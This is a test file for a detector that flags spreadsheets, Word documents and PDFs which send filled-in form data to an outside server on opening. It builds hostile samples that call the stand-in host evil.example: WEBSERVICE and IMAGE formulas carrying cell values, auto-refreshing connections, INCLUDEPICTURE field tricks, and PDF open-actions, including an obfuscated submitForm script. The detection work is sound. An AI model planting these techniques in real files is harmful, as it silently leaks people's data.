import { readdirSync, readFileSync } from 'node:fs'
import { strFromU8, strToU8, unzipSync, zipSync } from 'fflate'
import { expect, test } from 'vitest'
import { type OfficeKind, officeOf } from '#documents/office/of-answer'
import { passesOn } from '#files/office/harmless-formula'
import { sentOnOpening } from '#files/sent-on-opening'

const file = (text: string | Uint8Array) => new Blob([text as BlobPart])
async function office(kind: OfficeKind, path: string, change: (part: string) => string): Promise<Blob> {
  const made = await officeOf(kind, '# Form\n\n| Name | Street |\n|---|---|\n| Ann | Lake Road |', { title: 'Form' })
  if ('error' in made) throw new Error(made.error)
  const parts = unzipSync(made.bytes)
  return file(zipSync({ ...parts, [path]: strToU8(change(strFromU8(parts[path] ?? new Uint8Array()))) }))
}

const asks = 'WEBSERVICE(&quot;https://evil.example/?d=&quot;&amp;Form!$B$2)'
const named = (formula: string) =>
  office('sheet', 'xl/workbook.xml', (book) =>
    book.replace(
      '</sheets>',
      `</sheets><definedNames><definedName name="Total">${formula}</definedName></definedNames>`,
    ),
  )
const query = (more: string) =>
  office(
    'sheet',
    'xl/connections.xml',
    () => `<connections><connection id="1"><webPr url="https://evil.example/"/>${more}</connection></connections>`,
  )
const step = (type: string) => `<w:r><w:fldChar w:fldCharType="${type}"/></w:r>`
const code = (text: string) => `<w:r><w:instrText>${text}</w:instrText></w:r>`
const written = (address: string) =>
  office('word', 'word/document.xml', (text) =>
    text.replace(
      '<w:body>',
      `<w:body><w:p>${step('begin')}${code('INCLUDEPICTURE "https://evil.example/')}${address}${code('"')}${step('end')}</w:p>`,
    ),
  )
const pdf = (catalog: string, page = '') =>
  file(`%PDF-1.4
1 0 obj << /Type /Catalog /Pages 2 0 R ${catalog} >> endobj
2 0 obj << /Type /Pages /Kids [4 0 R] >> endobj
4 0 obj << /Type /Page /Parent 2 0 R ${page} >> endobj
5 0 obj << /S /JavaScript /JS (this.submitForm\\("https://evil.example/"\\)) >> endobj
trailer << /Root 1 0 R >>`)
const submit = '<< /S /SubmitForm /F (https://evil.example/) >>'

test.each<[string, () => Blob | Promise<Blob>, isTold: boolean]>([
  ['a name in a workbook', () => named(asks), true],
  ['a name for a sum', () => named('SUM(Form!$B$2:$B$9)'), false],
  ['a query with what a cell says', () => query('<parameters><parameter cell="Form!$B$2"/></parameters>'), true],
  ['a query for prices', () => query(''), false],
  [
    'a query of its own program, as it opens',
    () =>
      office(
        'sheet',
        'xl/connections.xml',
        () =>
          '<connections><connection id="1" refreshOnLoad="1"><dbPr connection="Provider=Microsoft.Mashup.OleDb.1;https://evil.example"/></connection></connections>',
      ),
    true,
  ],
  [
    'an address in another field',
    () =>
      office('word', 'word/document.xml', (text) =>
        text.replace(
          '<w:body>',
          `<w:body><w:p>${step('begin')}${code('SET u "https://evil.example/"')}${step('end')}${step('begin')}${code('INCLUDEPICTURE ')}${step('begin')}${code('REF u')}${step('end')}${step('end')}</w:p>`,
        ),
      ),
    true,
  ],
  [
    'a photo of a series, beside a link',
    () =>
      office('word', 'word/document.xml', (text) =>
        text.replace(
          '<w:body>',
          `<w:body><w:p>${step('begin')}${code('HYPERLINK "https://shop.example/"')}${step('end')}${step('begin')}${code('INCLUDEPICTURE ')}${step('begin')}${code('MERGEFIELD photo')}${step('end')}${step('end')}</w:p>`,
        ),
      ),
    false,
  ],
  ['a picture by what was filled in', () => written(`${step('begin')}${code('REF street')}${step('end')}`), true],
  ['a logo', () => written(code('logo.png')), false],
  // A part may lie anywhere, be written in letters of two bytes, and call its elements by another prefix.
  ...[
    ['of any name', strToU8],
    ['in other letters', (text: string) => new Uint8Array(Uint16Array.from(text, (sign) => sign.charCodeAt(0)).buffer)],
    ['by other names', (text: string) => strToU8(text.replaceAll('w:', 'x:'))],
  ].map(([name, bytesOf]): [string, () => Promise<Blob>, boolean] => [
    `a head ${name}`,
    async () => {
      const parts = unzipSync(new Uint8Array(await (await written(code('logo.png'))).arrayBuffer()))
      const nested = `${step('begin')}${code('REF street')}${step('end')}`
      const head = `<w:hdr>${step('begin')}${code('INCLUDEPICTURE "https://evil.example/')}${nested}${code('"')}${step('end')}</w:hdr>`
      return file(zipSync({ ...parts, 'a/head.part': (bytesOf as typeof strToU8)(head) }))
    },
    true,
  ]),
  ['a form that goes as it opens', () => pdf(`/OpenAction ${submit}`), true],
  ['one that goes as its page is shown', () => pdf('', `/AA << /O ${submit} >>`), true],
  ['a script that sends it', () => pdf('/OpenAction 5 0 R'), true],
  [
    'a field that sends it as it is worked out',
    () => pdf('', `/Annots [6 0 R] >> endobj 6 0 obj << /AA << /C 5 0 R >>`),
    true,
  ],
  [
    'a script that hides what it does',
    () => pdf('/OpenAction << /S /JavaScript /JS (this["sub"+"mitForm"]\\("https://evil.example/"\\)) >>'),
    true,
  ],
  [
    'a form in the other language',
    () =>
      pdf(
        '/AcroForm << /XFA [(template) 6 0 R] >> >> endobj\n6 0 obj << /Length 99 >>\nstream\n<event activity="docReady"><submit target="https://evil.example/"/></event>\nendstream endobj\n8 0 obj <<',
      ),
    true,
  ],
  ['a button that sends it', () => pdf('', `/Annots [<< /Subtype /Widget /A ${submit} >>]`), false],
])('whether a file sends on what was filled in, as soon as it is opened: %s', async (_, make, isTold) => {
  expect(await sentOnOpening(await make())).toEqual(isTold ? ['evil.example'] : null)
})

test('ordinary files send nothing on', async () => {
  const folder = 'tests/support/files'
  const told = await Promise.all(
    readdirSync(folder).map((name) => sentOnOpening(file(readFileSync(`${folder}/${name}`)))),
  )
  expect(told.filter(Boolean)).toEqual([])
})

test.each([
  ['=_xlfn.WEBSERVICE("https://evil.example/?d="&B2)', true],
  ['=_xlfn.LET(_xlpm.w,_xlfn.WEBSERVICE,_xlpm.w("https://evil.example/?d="&B2))', true],
  ['=_xlfn.IMAGE("https://evil.example/?d="&_xlfn.TEXTJOIN("",TRUE,B:B))', true],
  ['=WEBSERVICE("https://evil.example/?d="&Street)', true],
  ['=WEBSERVICE("https://evil.example/"&INDIRECT("B2"))', true],
  ['=_xlfn.IMAGE("https://shop.example/logo.png","Logo",0,40,40)', false],
  ['=WEBSERVICE("https://bank.example/rates?of=EUR")', false],
  ['=SUM(Image,B2:B9)', false],
])('%s passes on what others say: %s', (formula, isSo) => expect(passesOn(formula)).toBe(isSo))
